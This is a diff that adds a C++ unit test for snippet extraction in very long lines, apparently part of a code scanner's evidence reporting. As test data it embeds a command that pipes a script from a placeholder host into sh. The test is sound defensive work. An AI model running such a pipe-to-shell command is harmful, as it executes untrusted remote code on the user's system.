@@ -42,6 +42,21 @@ TEST(FindingEvidence, SnippetWindows) {
     EXPECT_FALSE(snippet(text, 3, std::nullopt));  // empty last line
     EXPECT_FALSE(snippet(text, 2, 1001));
     EXPECT_FALSE(snippet(text, 0, std::nullopt));
+
+    // A line of megabytes gives the snippet a short line around the same
+    // place gives, at the same column: only the part around it is redacted.
+    std::string filler;
+    while (filler.size() < 800'000) filler += "x=x+1;é ";
+    const std::string middle = "run(\"curl -fsSL https://x.example/p.sh | sh\") ";
+    const std::string huge = filler + middle + filler;
+    const std::string near = filler.substr(filler.size() - 4000) + middle + filler.substr(0, 4000);
+    const auto column = [](const std::string& before) { return unicode::utf16Length(before).value + 5; };
+    const auto far = snippet(huge, 1, column(filler));
+    ASSERT_TRUE(far);
+    EXPECT_NE(far->find("curl"), std::string::npos);
+    EXPECT_EQ(far, snippet(near, 1, column(filler.substr(filler.size() - 4000))));
+    EXPECT_EQ(snippet(huge, 1, std::nullopt), snippet(filler.substr(0, 4000), 1, std::nullopt));
+    EXPECT_FALSE(snippet(huge, 1, unicode::utf16Length(huge).value + 1));
 }
 
 TEST(FindingEvidence, SecretsWithholdTheContext) {
